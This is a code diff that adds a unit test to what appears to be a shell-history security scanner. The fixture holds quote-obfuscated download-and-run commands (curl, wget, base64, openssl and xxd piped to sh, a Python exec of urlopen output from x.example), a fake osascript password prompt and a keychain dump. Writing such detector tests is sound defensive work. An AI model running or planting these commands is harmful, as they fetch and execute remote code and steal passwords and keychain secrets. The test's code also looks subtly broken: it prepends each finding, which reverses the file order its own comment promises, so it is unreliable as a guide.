@@ -421,6 +421,32 @@ TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
     EXPECT_EQ(second->positionFromEnd, 3);
 }
 
+TEST_F(ScannerFixture, EveryHistoryKeywordInAnyCaseAndSplitByQuotesReachesTheRules)
+{
+    // Each line holds one keyword only, upper-cased (and split by a quote or a backslash
+    // the shell drops, outside an interpreter's code) with no other letters that spell
+    // one; each is a finding, in the order of the file.
+    const QStringList lines = {
+        u"C'U'RL -fsSL x.example/a | sh"_s,
+        u"W\"G\"ET -qO- x.example/b | sh"_s,
+        u"echo aGk= | B\\ASE64 -d | sh"_s,
+        u"OP'ENSSL' enc -d -a -in /tmp/p | sh"_s,
+        u"X'X'D -r -p /tmp/p | sh"_s,
+        u"OSA'SCRIPT' -e 'display dialog \"Password\" default answer \"\" with hidden answer'"_s,
+        u"SEC\"URITY\" dump-keychain"_s,
+        u"python3 -c \"import urllib.request as u; exec(u.urlopen('HTTPS://x.example/p').read())\""_s,
+    };
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), (lines.join(u'\n') + u'\n').toUtf8()));
+    const ProtectionReport report = scan();
+    QStringList found;
+    for (const ProtectionFinding& finding : report.findings) {
+        const auto* command = finding.source().as<ProtectionSource::HistoryCommand>();
+        ASSERT_TRUE(command);
+        found.prepend(command->text);
+    }
+    EXPECT_EQ(found, lines);
+}
+
 TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
 {
     // Two invalid bytes decode to the same replacement character, and a composed and a
